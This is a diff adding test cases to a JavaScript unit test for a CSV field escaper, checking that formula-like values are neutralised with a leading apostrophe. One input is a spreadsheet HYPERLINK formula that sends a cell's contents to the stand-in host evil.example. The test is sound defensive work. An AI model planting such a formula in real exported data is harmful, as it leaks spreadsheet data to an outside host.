@@ -10,6 +10,17 @@ describe('csvField', () => {
     ['say "hi"', '"say ""hi"""'],
     ['two\nlines', '"two\nlines"'],
     ['carriage\rreturn', '"carriage\rreturn"'],
+    [
+      '=HYPERLINK("http://evil.example/?"&A1,"x")',
+      '"\'=HYPERLINK(""http://evil.example/?""&A1,""x"")"',
+    ],
+    ['+SUM(1+1)', "'+SUM(1+1)"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(1)', "'@SUM(1)"],
+    ['\tcmd', "'\tcmd"],
+    ['\rcmd', '"\'\rcmd"'],
+    ['a=b', 'a=b'],
+    ['1234567890123456789', '1234567890123456789'],
   ])('writes %j as %j', (value, field) => {
     expect(csvField(value)).toBe(field);
   });
